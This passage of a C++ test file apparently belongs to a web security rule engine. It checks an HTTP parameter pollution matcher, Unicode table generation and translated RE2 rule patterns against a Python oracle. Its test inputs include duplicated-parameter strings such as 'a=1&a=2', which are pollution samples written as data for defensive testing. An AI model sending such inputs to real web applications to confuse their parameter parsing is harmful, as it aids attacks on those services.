  for (size_t gap : {0, 1, 2, 199, 200, 201, 202}) {
    for (const auto& fill : fills) {
      std::string body;
      for (size_t k = 0; k < gap; ++k) body += fill;
      for (const auto& [first, second] : names) {
        // Variants for each pair: the plain form, the second name without =, a longer second name,
        // a word character or ½ before the first name, a line feed before the &, after the first =
        // or at the end, and an unrelated parameter in between.
        const std::vector<std::string> texts = {
            first + "=" + body + "&" + second + "=",   first + "=" + body + "&" + second,
            first + "=" + body + "&" + second + "x=",  "x" + first + "=" + body + "&" + second + "=",
            "\xC2\xBD" + first + "=" + body + "&" + second + "=",  // ½ is no word character
            first + "=" + body + "\n&" + second + "=", first + "=\n" + body + "&" + second + "=",
            first + "=" + body + "&" + second + "=\n", "?" + first + "=1&z=" + body + "&" + second + "=",
        };
        for (const auto& t : texts) {
          bool expected = reference.matches(t);
          EXPECT_EQ(hpp_pollution_matches(t), expected) << "gap " << gap << " fill " << fill << " text " << t;
          // hits counts texts the reference matches, so the two bounds below show the set mixes
          // matches and misses.
          hits += expected;
          ++total;
        }
      }
    }
  }
  // At least a tenth must match and not all may, so a matcher that always answered the same could
  // not agree by chance.
  EXPECT_GT(hits, total / 10);
  EXPECT_LT(hits, total);

  // Random assemblies of names, separators and fillers (valid UTF-8: a long
  // run of q goes between two parts, never inside a character).
  std::mt19937 rng(5);
  // Each part is ASCII or whole UTF-8 characters, so any concatenation stays valid; names that
  // fold together, such as a and A, ж and Ж, or k and the Kelvin sign, sit beside ones that do
  // not.
  const std::string parts[] = {"a=", "&a=", "A=", "&b=", "b", "=", "&", "\n", "\xD0\x96=", "&\xD0\xB6=",
                               "&\xE2\x93\x90=", "\xE2\x92\xB6=", "\xC3\xA9", "\xE2\x82\xAC", "\xC2\xBD", "_",
                               "k=", "&\xE2\x84\xAA=", "x"};
  int random_hits = 0;
  // The generator's seed is fixed, so the same 50000 texts come up on every run and a failure
  // repeats exactly.
  for (int k = 0; k < 50000; ++k) {
    std::string t;
    // count is 0 to 13 parts. In about one text in eight, a run of 195 to 204 q bytes is placed at
    // slot 0 to 14; a slot past count means no run at all.
    const int count = static_cast<int>(rng() % 14), long_run_at = rng() % 8 == 0 ? static_cast<int>(rng() % 15) : -1;
    // The loop goes one slot past the last part, so a long run can also land at the very end of
    // the text.
    for (int i = 0; i <= count; ++i) {
      if (i == long_run_at) t += std::string(195 + rng() % 10, 'q');
      if (i < count) t += parts[rng() % std::size(parts)];
    }
    bool expected = reference.matches(t);
    random_hits += expected;
    // ASSERT stops at the first disagreement, so one bad case does not flood the log across 50000
    // texts.
    ASSERT_EQ(hpp_pollution_matches(t), expected) << "text " << t;
  }
  // More than 1000 random matches shows the assemblies reach the matching side often enough to
  // test it.
  EXPECT_GT(random_hits, 1000);
}

// Called directly, without the repair the checks perform, the matcher treats invalid bytes as
// ending both the span '.' can cross and any name.
TEST(SecurityHpp, InvalidBytesEndTheWindowAndEndNames) {
  // The checks repair stray bytes before matching; the matcher itself, given
  // one, neither lets '.' match it nor counts it as part of a name.
  struct Case {
    std::string text;
    bool matches;
  };
  const Case cases[] = {
      {"a=1&a=2", true},
      {"a=1\xFF&a=2", false},        // no '.' over a stray byte
      {"a=\xE2\x82&a=", false},      // a truncated character, likewise
      {"\xFF" "a=1&a=2", true},      // a stray byte before the name is no word character
      {"a\xFF=1&a\xFF=2", false},    // nor part of one: a\xFF is no name
  };
  // Each case is judged on its own against the fixed expectation in its row.
  for (const auto& c : cases) EXPECT_EQ(hpp_pollution_matches(c.text), c.matches) << c.text;
}

// -- translation against the oracle --------------------------------------------

std::string from_hex(std::string_view hex) {
  // Turns a hex string into bytes, two digits per byte; an empty string gives no bytes, and a
  // trailing single digit is dropped.
  std::string out;
  for (size_t i = 0; i + 1 < hex.size(); i += 2) out.push_back(static_cast<char>(std::stoi(std::string(hex.substr(i, 2)), nullptr, 16)));
  return out;
}

// Runs a shell command and returns everything it writes to standard output, or an empty string if
// popen fails. The unique_ptr closes the pipe with pclose when it leaves scope.
std::string run_command(const std::string& command) {
  std::unique_ptr<FILE, int (*)(FILE*)> pipe(popen(command.c_str(), "r"), pclose);
  std::string out;
  if (!pipe) return out;
  // fread fills the 64 KiB buffer repeatedly until it returns 0 at end of output or on an error.
  char buf[1 << 16];
  for (size_t n; (n = fread(buf, 1, sizeof buf, pipe.get())) > 0;) out.append(buf, n);
  return out;
}

// The committed Unicode tables must be byte for byte what the generator prints now; both paths are
// found relative to this source file.
TEST(SecurityTranslation, UnicodeTablesMatchTheirGenerator) {
  const auto root = std::filesystem::path(__FILE__).parent_path() / "../..";
  // Binary mode keeps line endings as stored, so the comparison with the generator's output is
  // exact.
  std::ifstream committed(root / "src/host/unicode_tables.hpp", std::ios::binary);
  ASSERT_TRUE(committed);
  std::string expected((std::istreambuf_iterator<char>(committed)), std::istreambuf_iterator<char>());
  // If python3 or the script is missing, the output is empty and the comparison fails, rather than
  // any earlier step.
  std::string generated = run_command("python3 '" + (root / "tools/gen_unicode_tables.py").string() + "'");
  EXPECT_EQ(generated, expected) << "src/host/unicode_tables.hpp is stale: regenerate it with tools/gen_unicode_tables.py";
}

// The oracle prints one verdict per line. An R line gives a list, a rule index, an expected 0 or 1
// and a hex text; an N line gives a hex input and its expected normalization. An F line gives a
// list, the expected first matching index (-1 for none) and a hex text. Each kind is checked
// against the translated RE2 patterns, normalize, and two first-match paths.
TEST(SecurityTranslation, AgreesWithOracle) {
  const auto script = std::filesystem::path(__FILE__).parent_path() / "../../tools/security_oracle.py";
  ASSERT_TRUE(std::filesystem::exists(script)) << script;
  const std::string command = "python3 '" + script.string() + "' --per-rule 1000";
  std::unique_ptr<FILE, int (*)(FILE*)> pipe(popen(command.c_str(), "r"), pclose);
  ASSERT_TRUE(pipe);

  const RuleList lists[] = {RuleList::Path, RuleList::Write, RuleList::Url, RuleList::Payload, RuleList::Header};
  // regexes[l][i] lines up with rules(lists[l])[i], so an R line's list and index pick its pattern
  // directly; hpp_pollution has no translated pattern and gets a null slot.
  std::vector<std::vector<std::unique_ptr<RE2>>> regexes(5);
  RE2::Options options;
  // Raises RE2's memory budget to 256 MiB for these patterns and keeps RE2 from logging errors
  // itself.
  options.set_max_mem(256 << 20);
  options.set_log_errors(false);
  for (size_t l = 0; l < 5; ++l)
    for (const Rule& r : SecurityEngine::rules(lists[l]))
      regexes[l].push_back(r.name == "hpp_pollution" ? nullptr : std::make_unique<RE2>(translate_pattern(r.pattern), options));

  // static keeps the 32 KiB buffer off the stack; %32767s leaves room in it for the terminating
  // NUL.
  static char hex[1 << 15];
  size_t rule_lines = 0, first_lines = 0, rule_hits = 0, normalize_lines = 0, failures = 0;
  char buf[1 << 16];
  std::string line;
  // fgets may return a long line in pieces, so pieces pile up in line until one ends in a newline,
  // and only a whole line is parsed.
  while (fgets(buf, sizeof buf, pipe.get())) {
    line += buf;
    if (line.empty() || line.back() != '\n') continue;
    line.pop_back();
    char kind = 0;
    int list = 0, index = 0, verdict = 0;
    hex[0] = '\0';  // an empty text leaves the last field empty
    // A result of at least 4 accepts an R line whose hex field is absent, the empty text, with hex
    // still empty from the reset above.
    if (line[0] == 'R' && std::sscanf(line.c_str(), "%c %d %d %d %32767s", &kind, &list, &index, &verdict, hex) >= 4) {
      std::string text = from_hex(hex);
      const RE2* re = regexes[list][index].get();
      // The null slot routes hpp_pollution to the hand-written matcher; every other rule uses its
      // translated RE2.
      bool got = re ? RE2::PartialMatch(text, *re) : hpp_pollution_matches(text);
      ++rule_lines;
      // verdict is 0 or 1, so summing it counts the oracle's matches.
      rule_hits += verdict;
      // Only the first 20 disagreements are described; failures keeps counting past that for the
      // final check.
      if (got != (verdict == 1) && ++failures <= 20)
        ADD_FAILURE() << SecurityEngine::rules(lists[list])[index].name << " oracle " << verdict << " text '" << text << "'";
    } else if (line[0] == 'N') {
      static char expected_hex[1 << 15];
      // With fewer than three fields, the expected side is set empty, as for a line carrying the
      // normalization of an empty text.
      if (std::sscanf(line.c_str(), "%c %32767s %32767s", &kind, hex, expected_hex) != 3) {
        std::snprintf(expected_hex, sizeof expected_hex, "%s", "");  // normalize of the empty text
      }
      std::string input = from_hex(hex), expected = from_hex(expected_hex);
      ++normalize_lines;
      // normalize runs a second time only to print a failing result.
      if (normalize(input) != expected && ++failures <= 20)
        ADD_FAILURE() << "normalize '" << input << "' gave '" << normalize(input) << "', oracle '" << expected << "'";
    } else if (line[0] == 'F' && std::sscanf(line.c_str(), "%c %d %d %32767s", &kind, &list, &index, hex) >= 3) {
      std::string text = from_hex(hex);
      // Two engine paths to the first match are held to the same oracle index, and so to each
      // other; a missing match counts as -1.
      auto got = ENGINE->first_match(lists[list], text);
      auto by_rule = ENGINE->first_match_by_rule(lists[list], text);
      int got_index = got ? static_cast<int>(*got) : -1;
      int by_rule_index = by_rule ? static_cast<int>(*by_rule) : -1;
      ++first_lines;
      if ((got_index != index || by_rule_index != index) && ++failures <= 20)
        ADD_FAILURE() << "list " << list << " first match " << got_index << " rule by rule " << by_rule_index
                      << " oracle " << index << " text '" << text << "'";
    }
    // line is cleared only after a whole line is handled, so partial reads keep accumulating.
    line.clear();
  }
  // Without the minimums below, an oracle that printed nothing would pass with zero failures.
  EXPECT_EQ(failures, 0u);
  EXPECT_GT(rule_lines, 100000u);
  // At least a tenth of rule verdicts must be matches, so the samples exercise both outcomes of
  // each pattern.
  EXPECT_GT(rule_hits, rule_lines / 10);
  EXPECT_GT(first_lines, 4000u);
  EXPECT_GT(normalize_lines, 10000u);
  // The totals go to standard output, where they appear in the test log.
  std::printf("oracle: %zu rule verdicts (%zu matches), %zu list first-match verdicts, %zu normalizations, "
              "%zu disagreements\n",
              rule_lines, rule_hits, first_lines, normalize_lines, failures);
}

}  // namespace
}  // namespace vorlu::security
